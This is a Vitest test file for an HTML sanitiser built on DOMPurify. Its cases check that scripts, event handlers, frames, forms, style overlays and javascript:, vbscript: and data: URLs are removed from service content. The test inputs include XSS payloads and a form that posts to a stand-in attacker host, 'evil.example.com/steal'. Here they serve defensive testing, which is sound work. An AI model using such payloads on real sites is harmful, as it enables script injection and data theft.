// @vitest-environment jsdom
// (DOMPurify does not work on happy-dom: there the kit shows markup as text)
import { describe, expect, it } from 'vitest';
import { resolvePictureUrl, sanitizeHtml } from './sanitize';

function dom(html: string, baseUrl?: string): HTMLElement {
  const el = document.createElement('div');
  el.innerHTML = sanitizeHtml(html, { baseUrl });
  return el;
}

// every case opens with content: the HTML parser itself moves a leading <style>,
// <link> or <meta> out of the body, whatever the sanitiser does
describe('sanitizeHtml takes out what could run, act on its own or pass for the app', () => {
  it.each([
    ['a script', '<p>正文</p><script>alert(1)</script>', 'script'],
    ['a style sheet', '<p>正文</p><style>.kit-page{display:none}</style>', 'style'],
    ['a style sheet in a table', '<p>正文</p><table><tr><td><style>body{display:none}</style></td></tr></table>', 'style'],
    ['a linked style sheet', '<p>正文</p><link rel="stylesheet" href="https://evil.example.com/x.css">', 'link'],
    ['a refresh', '<p>正文</p><meta http-equiv="refresh" content="0;url=https://evil.example.com">', 'meta'],
    ['a base address', '<p>正文</p><base href="https://evil.example.com/">', 'base'],
    ['a frame', '<p>正文</p><iframe src="https://evil.example.com"></iframe>', 'iframe'],
    ['a plug-in', '<p>正文</p><object data="x.swf"></object><embed src="x.swf">', 'object, embed'],
    [
      'a form posting elsewhere',
      '<p>正文</p><form action="https://evil.example.com/steal" method="post"><input name="phone"><textarea></textarea><select><option>1</option></select><button formaction="https://evil.example.com">提交</button></form>',
      'form, input, textarea, select, option, button',
    ],
    ['an svg with script', '<p>正文</p><svg><script>alert(1)</script></svg>', 'svg, script'],
    ['an image map', '<p>正文</p><map name="m"><area href="https://evil.example.com" shape="default"></map>', 'map, area'],
    ['a dialog and a popover', '<p>正文</p><dialog open>对话框</dialog><div popover="manual">弹层</div>', 'dialog, [popover]'],
    ['page landmarks beside the app\'s own', '<p>正文</p><header>页眉</header><footer>页脚</footer>', 'header, footer'],
  ])('%s', (_case, html, selector) => {
    const el = dom(html);
    expect(el.querySelector(selector)).toBeNull();
    expect(el.querySelector('p')?.textContent).toBe('正文');
    // nor does what they held show up as text
    expect(el.textContent).not.toMatch(/display|alert|提交/);
  });

  it('takes out event handlers', () => {
    const el = dom('<p>正文</p><img src="https://img.example.com/a.png" onerror="alert(1)"><p onclick="alert(2)" onmouseover="x()">t</p>');
    expect(el.innerHTML).not.toMatch(/on(error|click|mouseover)/i);
    expect(el.querySelector('img')).not.toBeNull();
  });
});

describe('sanitizeHtml keeps the text in its box', () => {
  it('a full-screen fixed layer loses its style and keeps its text', () => {
    const el = dom('<p>正文</p><div style="position:fixed;inset:0;z-index:2147483647;background:#fff">盖住全屏</div>');
    expect(el.querySelector('[style]')).toBeNull();
    expect(el.querySelector('div')?.textContent).toBe('盖住全屏');
  });

  // attributes through which service HTML would take on the app's own styles or behaviour
  it.each([
    ['a style', '<p style="color:red">正文</p>', 'style'],
    ['a class of the app (a full-screen overlay)', '<div class="van-overlay">正文</div>', 'class'],
    ['the id of the app\'s overlay layer', '<div id="kit-overlay">正文</div>', 'id'],
    ['a name that shadows the document', '<img name="cookie" src="a.png">', 'name'],
    ['a data attribute the app reads (focus in an overlay)', '<a href="/x" data-autofocus>正文</a>', 'data-autofocus'],
    ['a data attribute of the page stack', '<div data-route="/pages/login/login">正文</div>', 'data-route'],
    ['a role', '<div role="dialog">正文</div>', 'role'],
    ['a tab stop', '<div tabindex="0">正文</div>', 'tabindex'],
    ['srcset, which would bypass the resolved address', '<img src="a.png" srcset="b.png 2x">', 'srcset'],
    ['autoplay', '<video src="https://img.example.com/a.mp4" autoplay></video>', 'autoplay'],
  ])('drops %s', (_case, html, attr) => {
    const el = dom(html);
    expect(el.firstElementChild).not.toBeNull();
    expect(el.querySelector(`[${attr}]`)).toBeNull();
  });

  it('adds no style of its own to pictures (the view\'s style sheet fits them to the screen)', () => {
    const img = dom('<img src="a.png" width="800">', 'https://img.example.com').querySelector('img')!;
    expect(img.getAttributeNames().sort()).toEqual(['src', 'width']);
    expect(img.getAttribute('src')).toBe('https://img.example.com/a.png');
  });
});

describe('sanitizeHtml on addresses', () => {
  it.each([
    ['javascript:alert(1)'],
    [' JaVaScRiPt:alert(1)'],
    ['java\tscript:alert(1)'],
    ['data:text/html,<script>alert(1)</script>'],
    ['vbscript:msgbox(1)'],
  ])('a link to %j loses its address', (href) => {
    const a = dom(`<a href="${href}">x</a>`).querySelector('a');
    expect(a?.hasAttribute('href')).toBe(false);
  });

  it('links open outside the app without telling where from', () => {
    const a = dom('<a href="https://example.com/x" target="_self">x</a>').querySelector('a');
    expect(a?.getAttribute('href')).toBe('https://example.com/x');
    expect(a?.getAttribute('target')).toBe('_blank');
    expect(a?.getAttribute('rel')).toBe('noopener noreferrer');
  });

  // DOMPurify itself lets data: through on every media tag
  it.each([
    ['a picture', '<img src="data:image/png;base64,iVBORw0KGgo=">', 'img', 'src', 'data:image/png;base64,iVBORw0KGgo='],
    ['a picture of a page', '<img src="data:text/html;base64,PHNjcmlwdD4=">', 'img', 'src', null],
    ['a picture with script', '<img src="javascript:alert(1)">', 'img', 'src', null],
    ['a video', '<video src="data:video/mp4;base64,AAAAIGZ0eXA="></video>', 'video', 'src', null],
    ['a video\'s source', '<video><source src="data:video/mp4;base64,AAAAIGZ0eXA=" type="video/mp4"></video>', 'source', 'src', null],
    ['a sound', '<audio src="data:audio/mpeg;base64,SUQz"></audio>', 'audio', 'src', null],
    ['a video\'s poster', '<video poster="data:image/png;base64,iVBORw0KGgo="></video>', 'video', 'poster', null],
  ])('data: on %s', (_case, html, tag, attr, kept) => {
    const el = dom(html).querySelector(tag);
    expect(el).not.toBeNull();
    expect(el?.getAttribute(attr) ?? null).toBe(kept);
  });

  it('a video on the web keeps its address and gets controls', () => {
    const video = dom('<video src="https://img.example.com/trailer.mp4" poster="/p.png"></video>').querySelector('video');
    expect(video?.getAttribute('src')).toBe('https://img.example.com/trailer.mp4');
    expect(video?.getAttribute('poster')).toBe('/p.png');
    expect(video?.hasAttribute('controls')).toBe(true);
  });

  it.each([
    ['/upload/a.png', 'https://img.example.com/upload/a.png'],
    ['upload/a.png', 'https://img.example.com/upload/a.png'],
    ['https://cdn.example.com/a.png', 'https://cdn.example.com/a.png'],
  ])('resolves the picture %j against the base address', (src, resolved) => {
    expect(dom(`<p><img src="${src}"></p>`, 'https://img.example.com/').querySelector('img')?.getAttribute('src')).toBe(resolved);
  });
});

describe('sanitizeHtml keeps the formatting documents use', () => {
  it('headings, paragraphs, emphasis, lists, tables, old-style fonts and pictures', () => {
    const el = dom(
      '<h3>标题</h3><p align="center">正文<strong>加粗</strong><em>强调</em><font color="#c00">红字</font></p>' +
        '<ol start="2"><li>一</li></ol><ul><li>二</li></ul>' +
        '<table border="1"><tr><th colspan="2">表头</th></tr><tr><td>格</td></tr></table>' +
        '<p><img src="/media/a.png" alt="剧照" width="300"></p><blockquote>引文</blockquote>',
    );
    expect(el.querySelector('h3')?.textContent).toBe('标题');
    expect(el.querySelector('p')?.getAttribute('align')).toBe('center');
    expect(el.querySelector('strong')?.textContent).toBe('加粗');
    expect(el.querySelector('em')?.textContent).toBe('强调');
    expect(el.querySelector('font')?.getAttribute('color')).toBe('#c00');
    expect(el.querySelector('ol')?.getAttribute('start')).toBe('2');
    expect(el.querySelector('ul li')?.textContent).toBe('二');
    expect(el.querySelector('th')?.getAttribute('colspan')).toBe('2');
    expect(el.querySelector('td')?.textContent).toBe('格');
    expect(el.querySelector('img')?.getAttribute('alt')).toBe('剧照');
    expect(el.querySelector('blockquote')?.textContent).toBe('引文');
  });

  it('gives nothing for no text', () => {
    expect(sanitizeHtml(undefined)).toBe('');
    expect(sanitizeHtml('')).toBe('');
  });
});

describe('resolvePictureUrl', () => {
  it.each([
    ['x.png', '', 'x.png'],
    ['./x.png', 'https://h.example.com', 'https://h.example.com/x.png'],
    ['//cdn.example.com/x.png', 'https://h.example.com', '//cdn.example.com/x.png'],
  ])('%j on %j → %j', (src, base, url) => {
    expect(resolvePictureUrl(src, base)).toBe(url);
  });
});
